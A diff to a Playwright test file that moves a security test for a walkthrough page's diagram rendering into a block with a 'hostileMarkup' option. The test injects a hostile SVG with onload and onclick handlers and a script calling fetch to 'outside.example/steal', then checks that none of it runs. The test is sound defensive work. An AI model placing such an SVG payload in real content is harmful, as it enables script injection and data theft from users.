@@ -254,48 +254,52 @@ test.describe('walkthrough page', () => {
     await expect(walk.root.getByTestId('back')).toHaveCount(0);
   });
 
-  test('shows a hostile diagram as a picture: its script never runs and nothing outside is loaded', async ({
-    page,
-    appUrl,
-  }) => {
-    const outside: string[] = [];
-    await page.route('http://outside.example/**', (route) => {
-      outside.push(route.request().url());
-      return route.abort();
+  test.describe(() => {
+    test.use({ hostileMarkup: true });
+
+    test('shows a hostile diagram as a picture: its script never runs and nothing outside is loaded', async ({
+      page,
+      appUrl,
+    }) => {
+      const outside: string[] = [];
+      await page.route('http://outside.example/**', (route) => {
+        outside.push(route.request().url());
+        return route.abort();
+      });
+      const hostile =
+        '<?xml version="1.0"?><svg xmlns="http://www.w3.org/2000/svg" width="300" height="600" onload="window.hostile=1">' +
+        '<script>window.hostile=2;fetch("http://outside.example/steal")</script>' +
+        '<image href="http://outside.example/pixel.png" width="10" height="10"/>' +
+        '<rect width="300" height="600" fill="#eef" onclick="window.hostile=3"><desc>Roof</desc></rect></svg>';
+      await page.route(`**/storyboards/**`, async (route) => {
+        const answer = await route.fetch();
+        const storyboard = (await answer.json().catch(() => null)) as {
+          prompts?: { type: string; image?: string }[];
+        } | null;
+        for (const prompt of storyboard?.prompts ?? [])
+          if (prompt.type === 'ANNOTATION') prompt.image = hostile;
+        await route.fulfill({ response: answer, json: storyboard });
+      });
+      await signIn(page, appUrl, DemoUsers.agent);
+      await openCase(page, FULL_CASE.reference);
+      await beginVisit(page);
+      const walk = walkthroughPage(page);
+      await walkToDamage(walk);
+      const diagram = walk.card(STEP.damage).getByTestId('diagram').locator('img');
+      await expect(diagram).toBeVisible();
+      await expect
+        .poll(() => diagram.evaluate((image) => (image as HTMLImageElement).naturalWidth))
+        .toBeGreaterThan(0);
+      await expect(diagram).toHaveAttribute('src', /outside\.example/);
+      await diagram.click();
+      await walk.card(STEP.damage).getByTestId('edit').click();
+      const editor = page.locator('page-edit-annotation svg-annotator svg');
+      await expect(editor).toBeVisible();
+      await editor.locator('rect').click();
+      expect(await page.evaluate(() => (window as unknown as { hostile?: number }).hostile)).toBe(
+        undefined,
+      );
+      expect(outside).toEqual([]);
     });
-    const hostile =
-      '<?xml version="1.0"?><svg xmlns="http://www.w3.org/2000/svg" width="300" height="600" onload="window.hostile=1">' +
-      '<script>window.hostile=2;fetch("http://outside.example/steal")</script>' +
-      '<image href="http://outside.example/pixel.png" width="10" height="10"/>' +
-      '<rect width="300" height="600" fill="#eef" onclick="window.hostile=3"><desc>Roof</desc></rect></svg>';
-    await page.route(`**/storyboards/**`, async (route) => {
-      const answer = await route.fetch();
-      const storyboard = (await answer.json().catch(() => null)) as {
-        prompts?: { type: string; image?: string }[];
-      } | null;
-      for (const prompt of storyboard?.prompts ?? [])
-        if (prompt.type === 'ANNOTATION') prompt.image = hostile;
-      await route.fulfill({ response: answer, json: storyboard });
-    });
-    await signIn(page, appUrl, DemoUsers.agent);
-    await openCase(page, FULL_CASE.reference);
-    await beginVisit(page);
-    const walk = walkthroughPage(page);
-    await walkToDamage(walk);
-    const diagram = walk.card(STEP.damage).getByTestId('diagram').locator('img');
-    await expect(diagram).toBeVisible();
-    await expect
-      .poll(() => diagram.evaluate((image) => (image as HTMLImageElement).naturalWidth))
-      .toBeGreaterThan(0);
-    await expect(diagram).toHaveAttribute('src', /outside\.example/);
-    await diagram.click();
-    await walk.card(STEP.damage).getByTestId('edit').click();
-    const editor = page.locator('page-edit-annotation svg-annotator svg');
-    await expect(editor).toBeVisible();
-    await editor.locator('rect').click();
-    expect(await page.evaluate(() => (window as unknown as { hostile?: number }).hostile)).toBe(
-      undefined,
-    );
-    expect(outside).toEqual([]);
   });
 });
